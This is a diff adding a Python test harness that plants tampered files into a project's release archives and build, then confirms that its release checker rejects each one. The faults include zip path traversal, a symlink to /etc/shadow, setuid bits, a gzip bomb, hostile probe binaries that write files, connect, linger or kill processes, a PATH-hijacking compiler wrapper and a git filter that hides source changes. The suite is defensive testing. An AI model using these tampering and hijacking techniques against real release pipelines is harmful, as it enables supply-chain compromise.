+        Attack("device", edit(X, as_kind(lic, tarfile.CHRTYPE)),
+               f"{X}: {TX}/{lic}: a character device, not a file or folder"),
+        Attack("fifo", edit(A, as_kind(lic, tarfile.FIFOTYPE)), f"{A}: {TA}/{lic}: a FIFO, not a file or folder"),
+        Attack("folder-for-file", edit(X, as_folder(lic)), f"{X}: {TX}/{lic}"),
+        Attack("setuid", edit(X, mode("bin/alphabet", 0o4755)), f"{X}: {TX}/bin/alphabet: mode 4755, not 0755"),
+        Attack("group-writable", edit(X, mode(readme, 0o664)), f"{X}: {TX}/{readme}: mode 0664, not 0644"),
+        Attack("owner-names", edit(X, owner("bin/alphabet", "builder", "builder", 0, 0)),
+               f"{X}: {TX}/bin/alphabet: owned by the user and group named builder/builder, not root/root"),
+        Attack("owner-ids", edit(X, owner("bin/alphabet", "root", "root", 1000, 1000)),
+               f"{X}: {TX}/bin/alphabet: owned by the ids 1000/1000, not 0/0"),
+        Attack("twice", edit(X, twice(lic, b"another licence\n")), f"{X}: {TX}/{lic}: listed more than once"),
+        Attack("extra-file", edit(X, add("TOP/bin/alphabet.sh", b"echo\n")),
+               f"{X}: {TX}/bin/alphabet.sh: not a file of the release"),
+        Attack("missing-file", edit(X, remove(lic)), f"{X}: {TX}/{lic}: missing"),
+        Attack("zip-escape", edit(W, add(f"TOP/{up}{ESCAPE}", b"written")),
+               f"{W}: {TW}/{up}{ESCAPE}: a .. component in its name"),
+        Attack("zip-absolute", edit(W, add(absolute, b"written")), f"{W}: {absolute}: an absolute name"),
+        Attack("zip-symlink", edit(W, as_kind("LICENSE", None, "/etc/shadow")),
+               f"{W}: {TW}/LICENSE: a symbolic link, not a file or folder"),
+        Attack("zip-setuid", edit(W, mode("alphabet.exe", 0o4755)),
+               f"{W}: {TW}/alphabet.exe: mode 4755, not 0755"),
+        Attack("zip-old-owner", edit(W, zip_owner("alphabet.exe", 0x7855, 1000)),
+               f"{W}: {TW}/alphabet.exe: has extra fields, which the release's zip has not"),
+        Attack("zip-owner", edit(W, zip_owner("alphabet.exe", 0x7875, 1000)),
+               f"{W}: {TW}/alphabet.exe: has extra fields, which the release's zip has not"),
+        Attack("zip-not-unix", edit(W, zip_system("alphabet.exe", 0)),
+               f"{W}: {TW}/alphabet.exe: made on system 0, not on Unix (3)"),
+        # Archives not in the one form that release/make writes.
+        Attack("zip-stub", raw_zip(stub), f"{W}: holds bytes before its first entry"),
+        Attack("zip-gap", raw_zip(gap), f"{W}: holds bytes between its last entry and its central directory"),
+        Attack("zip-local-crc", raw_zip(local_field("LICENSE", 14, lambda v: v ^ 1)),
+               f"{W}: {TW}/LICENSE: its local header and the central directory disagree on its CRC"),
+        Attack("zip-local-size", raw_zip(local_field("LICENSE", 22, lambda v: v + 1)),
+               f"{W}: {TW}/LICENSE: its local header and the central directory disagree on its size"),
+        Attack("tar-trailing", raw_tar(X, lambda t: t + b"after the end\n" * 100),
+               f"{X}: holds bytes other than zero blocks after its tar's end"),
+        Attack("gzip-member", raw_tar(X, second_member), f"{X}: holds bytes after its gzip member"),
+        Attack("truncated", steps(lambda folder: os.truncate(os.path.join(folder, X), 300000),
+                                  lambda folder: reseal(folder, X)), f"{X}: its gzip data is cut short"),
+        Attack("tampered", lambda folder: open(os.path.join(folder, X), "ab").write(b"x"),
+               f"{X}: {X}.sha256: gives the sum {sha(X)}, and the archive's is", sealed=False),
+        # Contents and times that are not the release's.
+        Attack("readme", edit(X, content(readme, HOSTILE_README)),
+               f"{X}: {TX}/{readme}: not the release's README.md (of {S})", whole=True),
+        Attack("zip-readme", edit(W, content("README.md", HOSTILE_README)),
+               f"{W}: {TW}/README.md: not the release's README.md (of commit"),
+        Attack("man-page", edit(A, content(page, good_page.replace(b"26", b"27", 1))),
+               f"{A}: {TA}/{page}: not the release's alphabet.1 (of commit"),
+        Attack("archive-later", edit(X, later(86400)), f"{X}: stamped ", whole=True),
+        Attack("archive-earlier", edit(X, later(-3600)), f"{X}: stamped "),
+        Attack("one-entry-later", edit(X, later(1, lic)), f"{X}: {TX}/{lic}: stamped"),
+        Attack("i386-binary", edit(X, content("bin/alphabet", tools["i386"])),
+               f"{X}: {TX}/bin/alphabet: an ELF 32-bit Intel 80386 binary, not an x86_64 one"),
+        Attack("source-main", raw_tar(S, lambda t: t.replace(b"'a' + j", b"'b' + j", 1)),
+               f"{S}: {TS}/main.cpp: not the file of commit"),
+        Attack("source-gzip", raw_tar(S, lambda t: gzip_member(t, 1)), f"{S}: "),
+        # The set is exactly the release's files.
+        Attack("missing-archive", steps(replace_file(X, None), replace_file(X + ".sha256", None)),
+               f"{COPY}: {X}: missing", whole=True),
+        Attack("missing-checksum", replace_file(X + ".sha256", None), f"{COPY}: {X}.sha256: missing",
+               whole=True),
+        Attack("other-version", copy_as(X, other), f"{COPY}: {other}: not a file of release {VERSION}",
+               whole=True),
+        Attack("hidden-file", replace_file(".sums", b""), f"{COPY}: .sums: not a file of release", whole=True),
+        Attack("partial-file", copy_as(S, S + ".part"), f"{COPY}: {S}.part: not a file of release",
+               whole=True),
+        Attack("buildinfo-checksum", buildinfo(rf"^ [0-9a-f]{{64}} ([0-9]+ {re.escape(X)})$",
+                                               rf" {sha(A)} \1"),
+               f"{B}: Checksums-Sha256 gives {X} the sum {sha(A)}", whole=True, sealed=False),
+        Attack("buildinfo-commit", buildinfo(r"^Commit: .*$", f"Commit: {tools['parent']}"),
+               f"{B}: gives the Commit \"{tools['parent']}\", and the set's is", whole=True),
+        # Bounds: each refused quickly, in little memory, echoing nothing.
+        Attack("gzip-bomb", raw_tar(X, gzip_bomb), f"{X}: ", bound=(20, 256)),
+        Attack("zip-entries", edit(W, many(20000)), f"{W}: ", bound=(20, 256)),
+        Attack("sha256-huge", replace_file(X + ".sha256", f"{sha(X)}  {X}\n".encode(), 200 * MIB),
+               f"{X}: ", sealed=False, bound=(20, 256)),
+        Attack("sha256-escapes", replace_file(X + ".sha256", f"{escapes}{sha(X)}  {X}\n".encode()),
+               f"{X}: ", sealed=False),
+        Attack("man-so", edit(X, content(page, b".TH ALPHABET 1\n.so /dev/zero\n")),
+               f"{X}: {TX}/{page}: ", bound=(30, 256)),
+    ]
+
+
+# A static i386 program that does what alphabet does, and so passes the
+# test table on an x86-64 host: a binary for another processor.
+I386 = r"""
+        .section .rodata
+alphabet: .ascii "aAbBcCdDeEfFgGhHiIjJkKlLmMnNoOpPqQrRsStTuUvVwWxXyYzZ"
+prefix: .ascii "alphabet: write error: "
+nospc:  .ascii "No space left on device\n"
+badf:   .ascii "Bad file descriptor\n"
+pipe:   .ascii "Broken pipe\n"
+        .text
+        .globl _start
+_start: movl $4, %eax
+        movl $1, %ebx
+        movl $alphabet, %ecx
+        movl $52, %edx
+        int $0x80
+        cmpl $52, %eax
+        je done
+        movl $nospc, %esi
+        movl $24, %edi
+        cmpl $-28, %eax
+        je report
+        movl $badf, %esi
+        movl $20, %edi
+        cmpl $-9, %eax
+        je report
+        movl $pipe, %esi
+        movl $12, %edi
+report: movl $4, %eax
+        movl $2, %ebx
+        movl $prefix, %ecx
+        movl $23, %edx
+        int $0x80
+        movl $4, %eax
+        movl $2, %ebx
+        movl %esi, %ecx
+        movl %edi, %edx
+        int $0x80
+        movl $1, %eax
+        movl $1, %ebx
+        int $0x80
+done:   movl $1, %eax
+        xorl %ebx, %ebx
+        int $0x80
+"""
+
+
+def i386_binary(work):
+    source, obj, out = (os.path.join(work, n) for n in ("i386.s", "i386.o", "i386"))
+    with open(source, "w") as f:
+        f.write(I386)
+    subprocess.run(["as", "--32", "-o", obj, source], check=True, stdin=subprocess.DEVNULL)
+    subprocess.run(["ld", "-m", "elf_i386", "-static", "-s", "-o", out, obj], check=True,
+                   stdin=subprocess.DEVNULL)
+    with open(out, "rb") as f:
+        return f.read()
+
+
+# ---------------------------------------------------------------- verdicts
+
+class Tally:
+    def __init__(self):
+        self.caught = self.not_caught = 0
+        self.bounds = []
+
+    def rejected(self, name, line):
+        print(f"{name}: rejected: {shown(line)}", flush=True)
+        self.caught += 1
+
+    def held(self, name, what):
+        """An attack that the right outcome is a pass for, or that was held."""
+        print(f"{name}: {what}", flush=True)
+        self.caught += 1
+
+    def missed(self, name, why):
+        print(f"{name}: NOT CAUGHT: {why}", flush=True)
+        self.not_caught += 1
+
+    def skipped(self, name, why):
+        print(f"{name}: skipped: {why}", flush=True)
+
+
+def files_of(folder):
+    return {n: sha256(os.path.join(folder, n)) for n in os.listdir(folder)}
+
+
+def seal_faults(folder):
+    """Where an archive's checksum, in its .sha256 or in the buildinfo, is
+    not the archive's own."""
+    found = []
+    with open(os.path.join(folder, B), encoding="utf-8") as f:
+        listed = dict((m.group(3), (m.group(1), int(m.group(2)))) for m in re.finditer(
+            r"^ ([0-9a-f]{64}) ([0-9]+) (.+)$", f.read(MIB), re.M))
+    for name in os.listdir(folder):
+        path = os.path.join(folder, name)
+        if name.endswith(".sha256") or name == B:
+            continue
+        digest = sha256(path)
+        if os.path.exists(path + ".sha256"):
+            with open(path + ".sha256") as f:
+                if f.read(200) != f"{digest}  {name}\n":
+                    found.append(f"{name}.sha256")
+        if name in listed and listed[name] != (digest, os.path.getsize(path)):
+            found.append(f"{B} for {name}")
+    return found
+
+
+def verdict(tally, name, r, problems, want):
+    """The line with which the run R refused, which starts with WANT; or
+    None, and why it is not caught is told."""
+    line = next((ln for ln in lines(r) if ln.startswith(want)), None)
+    if problems:
+        tally.missed(name, "; ".join(problems))
+    elif r.status != 1:
+        tally.missed(name, f"exit status {r.status}, not 1: " + shown(" | ".join(lines(r)[-4:])))
+    elif line is None:
+        tally.missed(name, f"no line starts with \"{shown(want)}\": " + shown(" | ".join(lines(r)[:6])))
+    return None if problems or r.status != 1 else line
+
+
+def attack(place, a, tally, checker=None):
+    copy = place.fresh(place.good, small=a.whole)
+    unplanted = files_of(copy)
+    a.plant(copy)
+    # The fault is really there, and sealed where it should be: only the
+    # check under attack can catch it.
+    if files_of(copy) == unplanted:
+        return tally.missed(a.name, "the planting changed nothing")
+    unsealed = seal_faults(copy) if a.sealed else []
+    if unsealed:
+        return tally.missed(a.name, "planted but not sealed: " + ", ".join(unsealed))
+    before = snapshot(copy)
+    archive = a.want.split(": ", 1)[0]
+    args = SMALL + [COPY] if a.whole else ["--archive", os.path.join(COPY, archive)]
+    r = check(place, args, checker, limit=a.bound[0] if a.bound else 900)
+    problems = faults(place, r, before)
+    if a.bound and r.mib > a.bound[1]:
+        problems.append(f"took {r.mib:.0f} MiB, more than {a.bound[1]}")
+    if a.bound:
+        tally.bounds.append(f"{a.name} {r.seconds:.1f} s {r.mib:.0f} MiB")
+    line = verdict(tally, a.name, r, problems, a.want)
+    if line:
+        tally.rejected(a.name, line)
+
+
+def good_passes(place, tally):
+    """The good set passes, whole and each archive alone: otherwise every
+    refusal below would be for nothing."""
+    copy = place.fresh(place.good)
+    names = sorted(n for n in os.listdir(copy) if not n.endswith(".sha256") and n != B)
+    ok = True
+    for args in [[COPY]] + [["--archive", os.path.join(COPY, n)] for n in names] + [SMALL + [COPY]]:
+        copy = place.fresh(place.good, small=args[0] == SMALL[0])
+        before = snapshot(copy)
+        r = check(place, args)
+        problems = faults(place, r, before)
+        # A Debian package alone cannot be compared with its target's
+        # archive: that, and only that, is not checked (exit status 3).
+        partial = (args[-1].endswith(".deb") and r.status == 3
+                   and all(": not checked: " in ln for ln in lines(r)))
+        if (r.status != 0 and not partial) or problems:
+            print(f"good: release/check {' '.join(args)}: exit status {r.status}: "
+                  + shown(" | ".join(problems + lines(r)[-8:])), flush=True)
+            ok = False
+        if args == [COPY]:
+            tally.bounds.append(f"the whole good set {r.seconds:.0f} s {r.mib:.0f} MiB")
+    if ok:
+        print(f"good: passes, whole, each of its {len(names)} archives alone, and as the set of "
+              f"linux-x86_64 alone", flush=True)
+    return ok
+
+
+# ---------------------------------------------------------------- hostile binaries
+
+def outside_run(argv, **kw):
+    """Run a probe as the checker would, but outside any sandbox: its control."""
+    return subprocess.run(argv, stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL,
+                          stderr=subprocess.DEVNULL, timeout=30, **kw)
+
+
+def probe_run(place, tally, name, probe, effect, via=()):
+    """Plant PROBE as the x86-64 archive's binary and check the archive: it
+    is refused, or passes the test table; either way EFFECT() finds
+    nothing."""
+    copy = place.fresh(place.good)
+    with open(probe, "rb") as f:
+        edit(X, content("bin/alphabet", f.read()))(copy)
+    before = snapshot(copy)
+    r = check(place, ["--archive", os.path.join(COPY, X)], via=via)
+    problems = faults(place, r, before)
+    reached = effect()
+    if reached:
+        problems.append(reached)
+    refusal = next((ln for ln in lines(r) if ln.startswith(f"{X}: ")), None)
+    if problems:
+        tally.missed(name, "; ".join(problems))
+    elif r.status == 0:
+        tally.held(name, "ran, passed the table, and reached nothing: " + closing(r))
+    elif r.status == 1 and refusal:
+        tally.rejected(name, refusal)
+    else:
+        tally.missed(name, f"exit status {r.status}: " + shown(" | ".join(lines(r)[-4:])))
+
+
+def probes(place, tally):
+    work, outside = place.work, place.outside
+
+    # Writes a file into a folder of the suite's outside /tmp.
+    target = os.path.join(outside, "written")
+    probe = compile_probe(work, "writes", f'WRITE_PATH="{target}"')
+    outside_run([probe])
+    if not os.path.exists(target):
+        tally.missed("binary-writes", f"control: outside the sandbox the probe wrote no {target}")
+    else:
+        os.unlink(target)
+        print(f"binary-writes: control: outside the sandbox it wrote {target}")
+        probe_run(place, tally, "binary-writes", probe,
+                  lambda: os.path.exists(target) and f"it wrote {target}")
+
+    # Connects to a listening Unix socket of the suite's and writes a byte.
+    path = os.path.join(outside, "s")
+    server = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
+    server.bind(path)
+    server.listen(1024)
+    server.setblocking(False)
+
+    def received():
+        got = b""
+        while True:
+            try:
+                conn, _ = server.accept()
+            except BlockingIOError:
+                return got
+            conn.settimeout(5)
+            got += conn.recv(16)
+            conn.close()
+    try:
+        probe = compile_probe(work, "connects", f'SOCKET_PATH="{path}"')
+        outside_run([probe])
+        if received() != b"x":
+            tally.missed("binary-connects", "control: outside the sandbox the probe sent nothing")
+        else:
+            print(f"binary-connects: control: outside the sandbox it wrote a byte to {path}")
+            probe_run(place, tally, "binary-connects", probe,
+                      lambda: (lambda got: got and f"{len(got)} bytes reached {path}")(received()))
+    finally:
+        server.close()
+
+    # Leaves a process in a session of its own.
+    stay = f"alphabet-stays-{os.getpid()}"
+    probe = compile_probe(work, "stays", f'STAY_NAME="{stay}"')
+
+    def stayed():
+        time.sleep(0.5)
+        found = processes_named(stay)
+        for pid in found:
+            os.kill(pid, signal.SIGKILL)
+        return found and f"processes {found} stayed after the check"
+    outside_run([probe])
+    if not stayed():
+        tally.missed("binary-stays", "control: outside the sandbox the probe left no process")
+    else:
+        print(f"binary-stays: control: outside the sandbox it left a process \"{stay}\"")
+        probe_run(place, tally, "binary-stays", probe, stayed)
+
+    # Kills a process of the suite's user, and every process it may.
+    try:
+        ns = Namespace()
+    except (OSError, RuntimeError, subprocess.SubprocessError) as e:
+        tally.skipped("binary-kills", f"no PID namespace to hold its kill(-1) in ({e})")
+        ns = None
+    if ns:
+        try:
+            probe = compile_probe(work, "kills", f"KILL_PID={ns.inner[0]}", f"KILL_NOBODY={ns.inner[-1]}")
+            probe_run(place, tally, "binary-kills", probe,
+                      lambda: ns.dead() and f"it killed the sleeps {ns.dead()}", via=ns.enter(place.deep))
+            if not ns.dead():
+                outside_run(ns.enter(work) + [probe])
+                time.sleep(0.2)
+                if len(ns.dead()) == len(ns.targets):
+                    print(f"binary-kills: control: outside the sandbox it killed the sleeps of "
+                          f"{'root and nobody' if ROOT_USER else 'the suite user'}")
+                else:
+                    tally.missed("binary-kills", "control: the probe killed nothing outside")
+        finally:
+            ns.close()
+
+    # Drains standard input, which ended the case loop that read its list
+    # from it: every case after the first must still run, and fail.
+    cases = subprocess.run(["bash", os.path.join(ROOT, "tests", "cases.sh"), "--list"], check=True,
+                           capture_output=True, stdin=subprocess.DEVNULL).stdout
+    probe = compile_probe(work, "drains", "DRAIN")
+    loop = subprocess.run(["bash", "-c", 'while read -r c; do echo "$c"; "$1" >/dev/null; done',
+                           "-", probe], input=cases, capture_output=True, timeout=60).stdout
+    names = cases.decode().split()
+    print(f"binary-drains: control: a loop over the {len(names)} cases on its standard input ran "
+          f"{len(loop.split())} of them")
+    if len(loop.split()) != 1:
+        return tally.missed("binary-drains", "control: the probe did not end the loop")
+    copy = place.fresh(place.good)
+    with open(probe, "rb") as f:
+        edit(X, content("bin/alphabet", f.read()))(copy)
+    before = snapshot(copy)
+    r = check(place, ["--archive", os.path.join(COPY, X)])
+    problems = faults(place, r, before)
+    unnamed = [c for c in names[1:] if not any(ln.startswith(f"{X}: ") and c in ln for ln in lines(r))]
+    if unnamed:
+        problems.append("no refusal names the cases " + ", ".join(unnamed))
+    line = verdict(tally, "binary-drains", r, problems, f"{X}: ")
+    if line:
+        tally.rejected("binary-drains", next(ln for ln in lines(r) if names[-1] in ln))
+
+
+# ---------------------------------------------------------------- other commits, no git
+
+def git(clone, *args, env=None):
+    return subprocess.run(["git", "-c", "user.name=attacks", "-c", "user.email=attacks@localhost",
+                           "-C", clone] + list(args), check=True, capture_output=True,
+                          stdin=subprocess.DEVNULL, env=env).stdout
+
+
+def pack_source(clone, out, work):
+    """The source archive of CLONE's HEAD, as release/make packs it."""
+    tmp = tempfile.mkdtemp(dir=work)
+    src = source.source(clone, tmp)
+    top = f"alphabet-{project.version_of(src.files[b'CMakeLists.txt'][1].decode(), clone)}"
+    source.write_tree(src.files, os.path.join(tmp, "tree", top))
+    pack.pack_tar(os.path.join(tmp, "tree"), top, out, src.time, base_env(tmp, tmp))
+    shutil.rmtree(tmp)
+    return src, top
+
+
+def stamp(when):
+    """Every entry stamped WHEN."""
+    def change(entries, top):
+        for e in entries:
+            if isinstance(e.info, zipfile.ZipInfo):
+                e.info.date_time = time.gmtime(when)[:6]
+            else:
+                e.info.mtime = when
+    return change
+
+
+def other_commits(place, tally):
+    clone = os.path.join(place.work, "clone")
+    subprocess.run(["git", "clone", "--quiet", ROOT, clone], check=True, stdin=subprocess.DEVNULL)
+    head = git(clone, "rev-parse", "HEAD").decode().strip()
+    check_here = os.path.join(clone, "release", "check")
+
+    # A commit with other code that no branch holds, made at HEAD's time so
+    # that its archive carries the release time: its objects are in the
+    # clone, and it is not HEAD.
+    main = os.path.join(clone, "main.cpp")
+    with open(main, "rb") as f:
+        code = f.read()
+    with open(main, "wb") as f:
+        f.write(code.replace(b"'a' + j", b"'b' + j", 1))
+    when = "@" + git(clone, "log", "-1", "--format=%ct").decode().strip() + " +0000"
+    git(clone, "commit", "--quiet", "-am", "other code",
+        env=dict(os.environ, GIT_AUTHOR_DATE=when, GIT_COMMITTER_DATE=when))
+    made = os.path.join(place.work, "dangling.tar.gz")
+    src, _ = pack_source(clone, made, place.work)
+    git(clone, "reset", "--quiet", "--hard", "HEAD~")
+    git(clone, "cat-file", "-e", f"{src.commit}^{{commit}}")
+    print(f"dangling-commit: control: {src.commit[:12]} is in the clone, and HEAD is {head[:12]}")
+    attack(place, Attack("dangling-commit", steps(lambda folder: shutil.copyfile(made, os.path.join(folder, S)),
+                                                  lambda folder: reseal(folder, S)),
+                         f"{S}: {TS}/cmake/commit-time: names commit {src.commit[:12]}", whole=True),
+           tally, checker=check_here)
+
+    # The release of an older commit of the same version, whole and
+    # consistent, every archive with that commit's time (the good set),
+    # checked in a clone whose HEAD is a later commit.
+    with open(os.path.join(clone, "README.md"), "ab") as f:
+        f.write(b"\nA later commit.\n")
+    later = "@" + str(int(when[1:].split()[0]) + 60) + " +0000"
+    git(clone, "commit", "--quiet", "-am", "a later commit",
+        env=dict(os.environ, GIT_AUTHOR_DATE=later, GIT_COMMITTER_DATE=later))
+    print(f"older-commit: control: the set is of {head[:12]}, an ancestor of the clone's HEAD "
+          f"{git(clone, 'rev-parse', 'HEAD').decode()[:12]}")
+    # Nothing is planted: the fault is the clone's later HEAD.
+    before = snapshot(place.fresh(place.good, small=True))
+    r = check(place, SMALL + [COPY], check_here)
+    line = verdict(tally, "older-commit", r, faults(place, r, before),
+                   f"{S}: {TS}/cmake/commit-time: names commit {head[:12]}")
+    if line:
+        tally.rejected("older-commit", line)
+
+
+def no_git(place, tally):
+    """The checker of a tree unpacked from the source archive, with no git:
+    the tree is the release's source."""
+    tree = os.path.join(place.work, "tree")
+    for e in read_entries(os.path.join(place.good, S)):  # files and folders, as it passed
+        path = os.path.join(tree, e.name)
+        if e.data is None:
+            os.makedirs(path, exist_ok=True)
+        else:
+            with open(path, "wb") as f:
+                f.write(e.data)
+            os.chmod(path, e.info.mode & 0o755)
+    checker = os.path.join(tree, TS, "release", "check")
+    copy = place.fresh(place.good)
+    before = snapshot(copy)
+    r = check(place, [COPY], checker)
+    problems = faults(place, r, before)
+    if problems or r.status != 0:
+        tally.missed("no-git-good", f"exit status {r.status}: "
+                     + shown(" | ".join(problems + lines(r)[-4:])))
+    else:
+        tally.held("no-git-good", "passes, exit 0: " + shown(" | ".join(
+            [ln for ln in lines(r) if "not checked" in ln])) + closing(r))
+    attack(place, Attack("no-git-main", edit(S, remove("main.cpp")), f"{S}: {TS}/main.cpp", whole=True),
+           tally, checker=checker)
+
+
+# ---------------------------------------------------------------- release/make
+
+def make_attacks(place, tally):
+    clone = os.path.join(place.work, "make")
+    subprocess.run(["git", "clone", "--quiet", ROOT, clone], check=True, stdin=subprocess.DEVNULL)
+    make = os.path.join(clone, "release", "make")
+    head_time = git(clone, "log", "-1", "--format=%ct").decode().strip()
+    tmp = os.path.join(place.work, "make-tmp")
+    os.mkdir(tmp)
+
+    def run_make(args, env=None, out=None):
+        out = out or tempfile.mkdtemp(dir=place.work)
+        env = dict(os.environ, TMPDIR=tmp, **(env or {}))
+        return run([make, "--out", out] + args, clone, env, 900), out
+
+    # A g++ first on PATH that builds without optimization, and tar's and
+    # gzip's options: the same bytes, and the wrapper never runs.
+    wrap = os.path.join(place.work, "wrap")
+    os.mkdir(wrap)
+    mark = os.path.join(place.work, "g++-ran")
+    with open(os.path.join(wrap, "g++"), "w") as f:
+        f.write(f'#!/bin/sh\n: >"{mark}"\nexec /usr/bin/g++ "$@" -O0\n')
+    os.chmod(os.path.join(wrap, "g++"), 0o755)
+    objects = []
+    for compiler in (os.path.join(wrap, "g++"), "/usr/bin/g++"):
+        obj = os.path.join(place.work, f"main.{len(objects)}.o")
+        subprocess.run([compiler, "-O2", "-c", "-o", obj, os.path.join(clone, "main.cpp")], check=True,
+                       stdin=subprocess.DEVNULL)
+        with open(obj, "rb") as f:
+            objects.append(f.read())
+    if objects[0] == objects[1] or not os.path.exists(mark):
+        tally.missed("make-g++-wrapper", "control: the wrapper changes nothing")
+    else:
+        os.unlink(mark)
+        print("make-g++-wrapper: control: run, the wrapper makes another main.o")
+        plain, one = run_make(["linux-x86_64"])
+        hostile = dict(PATH=wrap + os.pathsep + os.environ.get("PATH", ""), TAR_OPTIONS="-P", GZIP="-1")
+        wrapped, two = run_make(["linux-x86_64"], hostile)
+        if plain.status != 0 or wrapped.status != 0:
+            tally.missed("make-g++-wrapper", f"release/make failed ({plain.status}, {wrapped.status}): "
+                         + shown(" | ".join(lines(plain)[-3:] + lines(wrapped)[-3:])))
+        elif os.path.exists(mark):
+            tally.missed("make-g++-wrapper", "release/make ran the g++ of the caller's PATH")
+        elif files_of(one) != files_of(two):
+            tally.missed("make-g++-wrapper", "the release differs with the wrapper on PATH")
+        else:
+            tally.held("make-g++-wrapper", f"the same bytes ({len(files_of(one))} files) with the "
+                       "wrapper first on PATH, TAR_OPTIONS=-P and GZIP=-1; the wrapper never ran")
+
+    # A SOURCE_DATE_EPOCH that is not the commit's time.
+    r, out = run_make(["--source"], dict(SOURCE_DATE_EPOCH="1000000000"))
+    line = next((ln for ln in lines(r) if "1000000000" in ln and head_time in ln), None)
+    if r.status != 1 or not line or os.listdir(out):
+        tally.missed("make-epoch", f"exit status {r.status}: " + shown(" | ".join(lines(r)[-3:])))
+    else:
+        tally.rejected("make-epoch", line)
+
+    # A clean filter that hides a change of main.cpp from git.
+    main = os.path.join(clone, "main.cpp")
+    with open(main, "rb") as f:
+        code = f.read()
+    original = os.path.join(place.work, "main.cpp")
+    shutil.copyfile(main, original)
+    attributes = os.path.join(clone, ".git", "info", "attributes")
+    os.makedirs(os.path.dirname(attributes), exist_ok=True)
+    git(clone, "config", "filter.hide.clean", f"cat '{original}'")
+    with open(attributes, "w") as f:
+        f.write("main.cpp filter=hide\n")
+    with open(main, "wb") as f:
+        f.write(code.replace(b"'a' + j", b"'b' + j", 1))
+    try:
+        status = git(clone, "status", "--porcelain")
+        if status:
+            tally.missed("make-filter", "control: git status shows the change: " + shown(status))
+        else:
+            print("make-filter: control: main.cpp is changed, and git status shows nothing")
+            r, out = run_make(["--source"])
+            line = next((ln for ln in lines(r) if ln.strip() == "main.cpp"), None)
+            if r.status != 1 or not line or os.listdir(out):
+                tally.missed("make-filter", f"exit status {r.status}: " + shown(" | ".join(lines(r)[-3:])))
+            else:
+                tally.rejected("make-filter", lines(r)[0] + " " + line.strip())
+    finally:
+        with open(main, "wb") as f:
+            f.write(code)
+        os.unlink(attributes)
+        git(clone, "config", "--unset", "filter.hide.clean")
+
+    # A full disk for the release.
+    if not ROOT_USER:
+        tally.skipped("make-full-disk", "mounting a small tmpfs for --out needs root")
+    else:
+        full = os.path.join(place.work, "full")
+        os.mkdir(full)
+        subprocess.run(["mount", "-t", "tmpfs", "-o", "size=16k,mode=0755", "attacks", full], check=True)
+        try:
+            room = os.statvfs(full)
+            print(f"make-full-disk: control: --out is a tmpfs of {room.f_bavail * room.f_frsize} bytes, "
+                  f"the source archive {os.path.getsize(os.path.join(place.good, S))}")
+            r, _ = run_make(["--source"], out=full)
+            left = os.listdir(full)
+            if r.status == 0 or left:
+                tally.missed("make-full-disk", f"exit status {r.status}, left {left}")
+            else:
+                tally.rejected("make-full-disk", lines(r)[-1])
+        finally:
+            subprocess.run(["umount", full], check=True)
+
+    # A committed file with a space and a non-ASCII letter in its name.
+    with open(os.path.join(clone, "notes \u00e9.txt"), "w") as f:
+        f.write("notes\n")
+    git(clone, "add", "notes \u00e9.txt")
+    git(clone, "commit", "--quiet", "-m", "notes")
+    r, out = run_make(["--source"])
+    c = run([os.path.join(clone, "release", "check"), "--archive", os.path.join(out, S)], clone,
+            dict(os.environ, TMPDIR=tmp), 300) if r.status == 0 else r
+    if r.status != 0 or c.status != 0:
+        tally.missed("make-notes", f"exit status {r.status}, then {c.status}: "
+                     + shown(" | ".join(lines(r)[-3:] + lines(c)[-3:])))
+    else:
+        tally.held("make-notes", "\"notes \u00e9.txt\" committed: release/make --source and "
+                   "release/check --archive pass: " + closing(c))
+
+
+# ---------------------------------------------------------------- main
+
+def main(argv):
+    if len(argv) != 1 or argv[0].startswith("-") or not os.path.isdir(argv[0]):
+        print("usage: release/attacks DIR", file=sys.stderr)
+        return 2
+    start = time.monotonic()
+    place = Place()
+    place.good = os.path.abspath(argv[0])
+    tally = Tally()
+    try:
+        if not good_passes(place, tally):
+            print("attacks: the good release does not pass, so no attack would show anything",
+                  file=sys.stderr)
+            return 1
+        tools = {"i386": i386_binary(place.work),
+                 "parent": git(ROOT, "rev-parse", "HEAD~1").decode().strip()}
+        for a in table(place, tools):
+            attack(place, a, tally)
+        probes(place, tally)
+        other_commits(place, tally)
+        no_git(place, tally)
+        make_attacks(place, tally)
+    finally:
+        place.close()
+    print(f"attacks: took {time.monotonic() - start:.0f} s; " + "; ".join(tally.bounds))
+    print(f"attacks: {tally.caught} rejected, {tally.not_caught} not caught")
+    return 1 if tally.not_caught else 0
